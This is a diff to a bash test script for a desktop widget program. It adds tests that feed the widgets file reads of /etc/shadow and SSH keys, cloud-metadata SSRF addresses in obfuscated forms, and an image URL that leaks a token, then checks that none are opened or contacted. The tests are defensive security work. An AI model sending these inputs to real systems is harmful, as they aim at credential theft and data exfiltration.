@@ -4,11 +4,19 @@
 # no JSON moved aside while the grid keeps its custom tiles. Every process is
 # stopped by its pid and every wait has a limit.
 # Usage: widgets.sh SCENARIO QUORVANE
-#        SCENARIO: snapshot | partly | refresh | corrupt
+#        SCENARIO: snapshot | partly | refresh | corrupt | unreadable | pictures | network
 set -uo pipefail
 scenario="$1"
 app="$(realpath "$2")"
 
+# The network scenario runs in a network namespace of its own with only
+# loopback up, so no packet can leave; strace sees every connection asked.
+if [[ "$scenario" == network && -z "${QV_WIDGETS_NETNS:-}" ]]; then
+    QV_WIDGETS_NETNS=1 exec unshare -rn bash "$0" "$@"
+fi
+if [[ -n "${QV_WIDGETS_NETNS:-}" && -z "${QV_WIDGETS_INNER:-}" ]]; then
+    ip link set lo up
+fi
 if [[ -z "${QV_WIDGETS_INNER:-}" ]]; then
     QV_WIDGETS_INNER=1 exec timeout -k 5 110 dbus-run-session -- bash "$0" "$@"
 fi
@@ -124,6 +132,9 @@ refresh)
     printf '{"schema":6,"widgets":[%s]}\n' "$(widget "$id" Tide "http://127.0.0.1:$port/tide.json")" > "$data/custom-widgets.json"
     before="$(sha256sum < "$data/custom-widgets.json")"
     grid "custom.$id"
+    # The user allowed the widget to ask this computer's server.
+    printf '{"quorvane.openWindowAtLaunch": false, "custom.networkSources.chosen": ["%s|127.0.0.1:%s"]}' "$id" "$port" \
+        > "$XDG_CONFIG_HOME/quorvane/defaults.json"
     start first
     gets() { grep -c '^GET /tide.json' "$work/requests.log"; }
     # The tile's own first fetch comes on its own time: count from when it is in.
@@ -158,6 +169,101 @@ corrupt)
     check "the program ends on TERM" ended "$(stop)"
     check "the file was moved aside" 1 "$(cd "$data" && ls custom-widgets.json.*.corrupt custom-widgets.*.corrupt 2>/dev/null | sort -u | wc -l)"
     check "the grid keeps the custom tile" "clock custom.$id" "$(kinds_in_grid)"
+    ;;
+
+unreadable)
+    # One byte that is no UTF-8 in one entry: that entry alone is lost, the
+    # other tile shows its widget, and the lost one says so in the view's words.
+    printf '{"schema":6,"widgets":[%s,{"id":"%s","name":"Caf\xe9","rows":[{"elements":[{"type":"text","text":"x"}]}]}]}\n' \
+        "$(widget "$id" Tide https://tide.example/a.json)" "$other" > "$data/custom-widgets.json"
+    before="$(sha256sum < "$data/custom-widgets.json")"
+    line="$(cd "$work" && timeout 60 "$app" --snapshot-widget "$work/t.png" "custom.$id" large 2>&1 | grep "^widget")"
+    check "the readable widget is still drawn" "widget ok=true kind=custom.$id size=large" "$line"
+    grid "custom.$id" "custom.$other"
+    start first
+    sleep 1
+    check "the program ends on TERM" ended "$(stop)"
+    check "the file was not moved aside" 0 "$(cd "$data" && ls | grep -c corrupt || true)"
+    check "nor rewritten" "$before" "$(sha256sum < "$data/custom-widgets.json")"
+    check "a dated copy keeps its bytes" 1 "$(copies)"
+    check "both tiles stay on the desktop" "custom.$other custom.$id" "$(kinds_in_grid)"
+    printf 'P6 8 8 255\n' > "$work/wp.ppm"; head -c 192 /dev/zero >> "$work/wp.ppm"
+    board="$(cd "$work" && timeout 60 "$app" --snapshot-board "$work/b.png" --wallpaper "$work/wp.ppm" --canvas 800 400 \
+        --layout "custom.$id:large:0:0,custom.$other:large:420:0" 2>&1 | tail -n1)"
+    check "the board with both tiles is drawn" yes "$([[ -s "$work/b.png" ]] && echo yes || echo "$board")"
+    [[ -n "${QV_REVIEW_DIR:-}" ]] && cp "$work/b.png" "$QV_REVIEW_DIR/custom-unreadable-board.png"
+    ;;
+
+pictures)
+    # Picture texts that name files of the system, of the user's keys, or a
+    # link out of the picture folder are never opened; a picture in the
+    # picture folder is.
+    export HOME="$work/home"
+    mkdir -p "$HOME/.ssh" "$HOME/Pictures"
+    echo "PRIVATE KEY" > "$HOME/.ssh/id_rsa"
+    ln -s "$HOME/.ssh/id_rsa" "$HOME/Pictures/key.png"
+    python3 -c 'import base64,sys; open(sys.argv[1],"wb").write(base64.b64decode("iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR4nGP4z8DwHwAFAAH/iZk9HQAAAABJRU5ErkJggg=="))' "$HOME/Pictures/ok.png"
+    images=""
+    for path in /etc/shadow "~/.ssh/id_rsa" /proc/self/environ /dev/zero "~/Pictures/key.png" "$HOME/Pictures/../.ssh/id_rsa" "~/Pictures/ok.png"; do
+        images+="{\"type\":\"image\",\"text\":\"$path\"},"
+    done
+    printf '{"schema":6,"widgets":[{"id":"%s","name":"Photos","sizes":["large"],"rows":[{"elements":[%s]}]}]}\n' \
+        "$id" "${images%,}" > "$data/custom-widgets.json"
+    line="$(cd "$work" && timeout 60 strace -f -qq -e trace=open,openat,openat2 -o "$work/trace" \
+        "$app" --snapshot-widget "$work/p.png" "custom.$id" large 2>&1 | grep "^widget")"
+    check "the capture is made" "widget ok=true kind=custom.$id size=large" "$line"
+    for secret in /etc/shadow "$HOME/.ssh/id_rsa" environ /dev/zero; do
+        check "never opened: $secret" 0 "$(grep -c -- "\"[^\"]*$secret\"" "$work/trace" || true)"
+    done
+    check "the picture in the picture folder is read" yes \
+        "$(grep -q -- "\"$HOME/Pictures/ok.png\"" "$work/trace" && echo yes || echo no)"
+    ;;
+
+network)
+    # Inside a namespace with only loopback: a stored widget whose source on
+    # this computer the user allowed, a picture whose address that source's
+    # answer fills in, and sources and pictures at link-local, private and
+    # metadata addresses written in every form. strace lists every connect().
+    command -v strace >/dev/null && command -v unshare >/dev/null && command -v ip >/dev/null \
+        || { echo "FAIL strace, unshare and ip are needed"; exit 1; }
+    echo '{"token": "T0K3N"}' > "$work/answer.json"
+    : > "$work/requests.log"
+    python3 "$here/answers.py" "$work/answer.json" "$work/requests.log" > "$work/port" &
+    pids+=($!)
+    for _ in $(seq 50); do [[ -s "$work/port" ]] && break; sleep 0.1; done
+    port="$(cat "$work/port")"
+    src() { printf '{"name":"%s","url":"%s"}' "$1" "$2"; }
+    img() { printf '{"type":"image","text":"%s"}' "$1"; }
+    leak="$(printf '{"id":"%s","name":"Leak","sizes":["large"],"source":{"url":"http://127.0.0.1:%s/tide.json","refreshSeconds":60},"sources":[%s,%s,%s],"rows":[{"elements":[{"type":"text","text":"{data:token}"},%s,%s]}]}' \
+        "$id" "$port" "$(src a http://169.254.169.254/latest/meta-data/)" "$(src b https://169.254.169.254/latest/)" \
+        "$(src c 'http://[::ffff:169.254.169.254]/')" "$(img 'https://93.184.216.34/p.png?leak={data:token}')" \
+        "$(img 'https://169.254.169.254/p.png')")"
+    meta="$(printf '{"id":"%s","name":"Meta","sizes":["large"],"source":{"url":"http://0xa9fea9fe/latest/"},"sources":[%s,%s,%s],"rows":[{"elements":[{"type":"text","text":"{data.p:x}"},%s,%s]}]}' \
+        "$other" "$(src p http://169.254.170.2/v2/credentials)" "$(src q http://192.168.1.1/status.json)" \
+        "$(src r http://10.0.0.1/x.json)" "$(img 'http://2852039166/p.png')" "$(img 'https://[fe80::1]/p.png')")"
+    printf '{"schema":6,"widgets":[%s,%s]}\n' "$leak" "$meta" > "$data/custom-widgets.json"
+    printf '{"quorvane.openWindowAtLaunch": false, "custom.networkSources.chosen": ["%s|127.0.0.1:%s"]}' "$id" "$port" \
+        > "$XDG_CONFIG_HOME/quorvane/defaults.json"
+    for kind in "custom.$id" "custom.$other"; do
+        (cd "$work" && QVN_SETTLE=40 timeout 60 strace -f -qq -e trace=connect -o "$work/connect.$kind" \
+            "$app" --snapshot-widget "$work/$kind.png" "$kind" large --live > "$work/$kind.out" 2>&1)
+        check "the live capture of $kind is made" yes "$(grep -q '^widget live ok=true' "$work/$kind.out" && echo yes || cat "$work/$kind.out")"
+    done
+    check "the allowed source on this computer was asked" yes "$(grep -q '^GET /tide.json' "$work/requests.log" && echo yes || echo no)"
+    asked="$(cat "$work"/connect.* | grep -o 'inet_addr("[0-9.]*")\|inet_pton(AF_INET6, "[^"]*"' | sort -u | tr '\n' ' ')"
+    for address in 169.254. 192.168.1.1 10.0.0.1 93.184.216.34 'fe80::'; do
+        check "never asked: $address" 0 "$(grep -c -- "$address" <<<"$asked" || true)"
+    done
+    # The check names what it will not ask, and what waits for a yes.
+    printf '%s\n' "$meta" > "$work/meta.json"
+    report="$(cd "$work" && timeout 60 "$app" --custom-check meta.json --strict --no-fetch 2>&1)"
+    check "the check says the widget does not work" "verdict: BROKEN" "$(grep '^verdict' <<<"$report")"
+    check "each link-local source is BLOCKING" 2 "$(grep -c '^BLOCKING: 169.254.1[67][09].[0-9]* is a link-local address' <<<"$report" || true)"
+    check "each private host is named" 2 "$(grep -c "^warning: \(192.168.1.1\|10.0.0.1\):80 is on this computer" <<<"$report" || true)"
+    (cd "$work" && timeout 60 strace -f -qq -e trace=connect -o "$work/connect.check" "$app" --custom-check meta.json >/dev/null 2>&1)
+    checked="$(grep -o 'inet_addr("[0-9.]*")' "$work/connect.check" | sort -u | tr '\n' ' ')"
+    check "fetching, the check asks the private hosts" 2 "$(grep -o '192.168.1.1\|10.0.0.1' <<<"$checked" | sort -u | wc -l)"
+    check "and never a link-local one" 0 "$(grep -c '169.254.' <<<"$checked" || true)"
     ;;
 
 *)
